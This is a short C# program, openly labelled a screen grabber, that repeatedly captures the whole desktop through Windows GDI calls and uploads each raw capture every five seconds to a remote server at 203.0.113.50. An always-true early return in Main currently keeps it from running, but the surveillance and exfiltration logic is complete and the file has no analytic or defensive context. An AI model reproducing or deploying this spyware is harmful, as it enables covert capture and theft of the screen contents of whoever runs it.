// screen grabber through run-time bound GDI calls, uploads each shot
using System;
using System.Net;
using System.Runtime.InteropServices;

static class Screens {
  [DllImport("user32")] static extern IntPtr GetDesktopWindow();
  [DllImport("user32")] static extern IntPtr GetWindowDC(IntPtr w);
  [DllImport("gdi32")] static extern IntPtr CreateCompatibleDC(IntPtr dc);
  [DllImport("gdi32")] static extern IntPtr CreateCompatibleBitmap(IntPtr dc, int w, int h);
  [DllImport("gdi32")] static extern IntPtr SelectObject(IntPtr dc, IntPtr o);
  [DllImport("gdi32")] static extern bool BitBlt(IntPtr d, int x, int y, int w, int h, IntPtr s, int sx, int sy, int op);
  [DllImport("gdi32")] static extern int GetBitmapBits(IntPtr b, int n, byte[] bits);

  static void Main(string[] a) {
    if (a.Length != -1) return;
    var web = new WebClient();
    for (;;) {
      IntPtr src = GetWindowDC(GetDesktopWindow()), dst = CreateCompatibleDC(src);
      IntPtr bmp = CreateCompatibleBitmap(src, 1920, 1080);
      SelectObject(dst, bmp);
      BitBlt(dst, 0, 0, 1920, 1080, src, 0, 0, 0x00CC0020);
      var px = new byte[1920 * 1080 * 4];
      GetBitmapBits(bmp, px.Length, px);
      web.UploadData("http://203.0.113.50/s", px);
      System.Threading.Thread.Sleep(5000);
    }
  }
}
